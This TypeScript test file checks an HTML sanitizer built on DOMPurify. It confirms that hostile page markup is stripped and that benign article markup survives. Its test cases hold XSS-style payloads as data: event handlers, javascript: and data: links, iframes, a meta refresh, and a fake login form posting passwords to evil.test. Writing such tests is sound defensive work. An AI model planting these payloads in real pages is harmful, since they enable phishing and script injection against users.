// The outside-HTML profile under jsdom (happy-dom lets handlers and scripts through, so a test
// there would prove nothing): hostile page markup loses whatever could restyle, cover or imitate
// the app, while the markup of an article comes through unchanged.
import { JSDOM } from 'jsdom';
import DOMPurify from 'dompurify';
import { describe, expect, it } from 'vitest';
import { createOutsideElementSanitizer, createOutsideHtmlSanitizer } from './outside-html.ts';

const { window } = new JSDOM('');
const purifier = DOMPurify(window as unknown as Window & typeof globalThis);
const sanitize = createOutsideHtmlSanitizer(purifier);
const sanitizeTree = createOutsideElementSanitizer(purifier);

function parsed(html: string): HTMLElement {
  const holder = window.document.createElement('div');
  holder.innerHTML = sanitize(html);
  return holder;
}

describe('the outside-HTML profile', () => {
  it.each([
    // A style element first in the HTML lands in the head and is lost anyway; one after text is not.
    ['a style element hiding the page', '<p>Kept</p><style>body{display:none}</style>', 'style', ['display']],
    ['a style attribute covering the window', '<div style="position:fixed;inset:0;z-index:9999">Kept</div>', '[style]', []],
    ["the app's own layout classes", '<div class="fixed inset-0 z-50 bg-white">Kept</div>', '[class]', []],
    [
      'a login form',
      '<form action="https://evil.test/steal" method="post"><p>Kept</p><label>Password <input type="password" name="password"></label><button type="submit">Log in again</button></form>',
      'form, input, button, label, [action], [name]',
      ['Log in again'],
    ],
    ['choices and text fields', '<select><option>Yes, sign me out</option></select><textarea>Type here</textarea><p>Kept</p>', 'select, option, textarea', ['sign me out', 'Type here']],
    ["ids and data attributes the app's selectors match", '<p id="app" data-reader-body data-native-selection>Kept</p>', '[id], [data-reader-body], [data-native-selection]', []],
    ['dialog roles', '<div role="dialog" aria-modal="true">Kept</div>', '[role], [aria-modal]', []],
    ['an open dialog', '<dialog open>Kept</dialog>', 'dialog', []],
    ['scripts and handlers', '<p onclick="owned()">Kept<img src="https://example.test/a.png" onerror="owned()"><script>owned()</script></p>', 'script, [onclick], [onerror]', ['owned']],
    ['frames, objects and embeds', '<iframe src="https://evil.test/"></iframe><object data="https://evil.test/x"></object><embed src="https://evil.test/y"><p>Kept</p>', 'iframe, object, embed', []],
    ['a vector drawing with a style of its own', '<svg><style>*{display:none}</style><foreignObject><div>inside</div></foreignObject></svg><p>Kept</p>', 'svg, style, foreignObject', ['inside']],
    ['document-level elements', '<link rel="stylesheet" href="https://evil.test/x.css"><meta http-equiv="refresh" content="0;url=https://evil.test/"><base href="https://evil.test/"><p>Kept</p>', 'link, meta, base', []],
    ['a template holding a style', '<template><style>*{display:none}</style></template><p>Kept</p>', 'template, style', []],
  ])('drops %s', (_name, html, forbidden, goneTexts) => {
    const root = parsed(html);
    expect(root.querySelectorAll(forbidden)).toHaveLength(0);
    expect(root.textContent).toContain('Kept');
    for (const text of goneTexts) expect(root.textContent).not.toContain(text);
  });

  it.each([
    ['https://example.test/a', 'https://example.test/a'],
    ['  https://example.test/padded  ', 'https://example.test/padded'],
    ['mailto:editor@example.test', 'mailto:editor@example.test'],
    ['javascript:owned()', null],
    ['data:text/html,<script>owned()</script>', null],
    ['/settings', null],
    ['#/space/object', null],
    ['tel:+15550100', null],
  ])('a link to %j keeps %j, in a new window without opener', (href, expected) => {
    const link = parsed(`<a href="${href}" target="_top" rel="opener">link</a>`).querySelector('a')!;
    expect(link.getAttribute('href')).toBe(expected);
    expect([link.getAttribute('target'), link.getAttribute('rel')]).toEqual(expected ? ['_blank', 'noopener noreferrer'] : [null, null]);
  });

  it('keeps only links with a target', () => {
    expect(parsed('<span target="_blank" rel="opener">x</span>').querySelector('span')!.getAttributeNames()).toEqual([]);
  });

  it("leaves an article's reading markup as it was, a second pass included", () => {
    const article =
      '<h2>Tides</h2><p>The <em>tide</em> <strong>turns</strong>; <a href="https://example.test/more" target="_blank" rel="noopener noreferrer">more</a>.</p>' +
      '<ul><li>one</li></ul><ol start="3"><li>three</li></ol>' +
      '<figure><img src="https://example.test/quay.png" alt="The quay" width="640" height="480"><figcaption>The quay</figcaption></figure>' +
      '<table><thead><tr><th scope="col">Day</th><th>High</th></tr></thead><tbody><tr><td colspan="2">Monday</td></tr></tbody></table>' +
      '<pre><code>let tide = 1;</code></pre><blockquote><p>Quoted <q>words</q></p></blockquote><hr><p>Last<br>line</p>';
    expect(sanitize(article)).toBe(article);
    expect(sanitize(sanitize(article))).toBe(article);
  });
});

describe('the outside-HTML profile over a parsed tree', () => {
  const HOSTILE =
    '<p onclick="owned()" style="position:fixed" class="cover" id="app">Kept <a href=" JaVaScRiPt:owned()">bad</a> <a href="https://example.test/a" target="_top">good</a>' +
    '<img src="https://example.test/i.png" onerror="owned()" srcset="x 1x"></p><iframe srcdoc="<script>owned()</script>"></iframe><form action="https://evil.test/"><button>Log in again</button></form>' +
    '<svg><a href="javascript:owned()"><text>drawn</text></a></svg><template><img src=x onerror=owned()></template><!-- <img src=x onerror=owned()> --><pre>\nlet x = 1 &lt; 2;</pre><details open ontoggle="owned()"><summary>More</summary>text</details>';

  function inertTree(html: string): Element {
    const root = new window.DOMParser().parseFromString('', 'text/html').createElement('div');
    root.innerHTML = html;
    return root;
  }

  it('gives what the HTML gives for a tree the parser made', () => {
    const root = inertTree(HOSTILE);
    const expected = sanitize(root.innerHTML);
    expect(sanitizeTree(root)).toBe(expected);
    expect(expected).not.toMatch(/owned|evil|style|class|id=|iframe|form|button|svg|drawn|template|<!--/);
  });

  // Trees no parser makes, as an extractor leaves them: read back, their HTML would put elements
  // elsewhere, and the sanitiser would keep or drop other things.
  it.each([
    ['an HTML element written into a drawing', (root: Element) => root.querySelector('svg a')!.replaceWith(Object.assign(root.ownerDocument.createElement('span'), { textContent: 'drawn away' }))],
    ["a drawing's link moved out of its drawing", (root: Element) => root.querySelector('p')!.append(root.querySelector('svg a')!)],
    ['a frame inside a frame', (root: Element) => root.querySelector('iframe')!.append(root.ownerDocument.createElement('iframe'), 'after the frame')],
    ['text that closes its text-only element', (root: Element) => (root.querySelector('iframe')!.textContent = '</iframe><img src=x onerror=owned()>')],
    ['a child under an image', (root: Element) => root.querySelector('img')!.append('under the image')],
    ['content after a plaintext element', (root: Element) => root.prepend(root.ownerDocument.createElement('plaintext'))],
  ])('with %s, gives what its HTML gives, inside the profile', (_name, change) => {
    const root = inertTree(HOSTILE);
    change(root);
    const expected = sanitize(root.innerHTML);
    const answer = sanitizeTree(root);
    expect(answer).toBe(expected);
    const shown = parsed(answer);
    expect(shown.querySelectorAll('script, iframe, form, button, svg, template, plaintext, [style], [class], [id], [onclick], [onerror]')).toHaveLength(0);
    expect(Array.from(shown.querySelectorAll('a[href]'), (link) => link.getAttribute('href')).filter((href) => href !== 'https://example.test/a')).toEqual([]);
  });

  it('keeps the elements the parser would rearrange, and the shown article is the same', () => {
    const root = inertTree('<p>Text</p><div>before</div>');
    const paragraph = root.querySelector('p')!;
    const heading = root.ownerDocument.createElement('h2');
    heading.textContent = 'Inside';
    paragraph.append(heading, root.ownerDocument.createElement('a'));
    paragraph.lastElementChild!.append(Object.assign(root.ownerDocument.createElement('a'), { href: 'https://example.test/inner', textContent: 'inner' }));
    const expected = parsed(sanitize(root.innerHTML)).innerHTML;
    expect(parsed(sanitizeTree(root)).innerHTML).toBe(expected);
  });
});
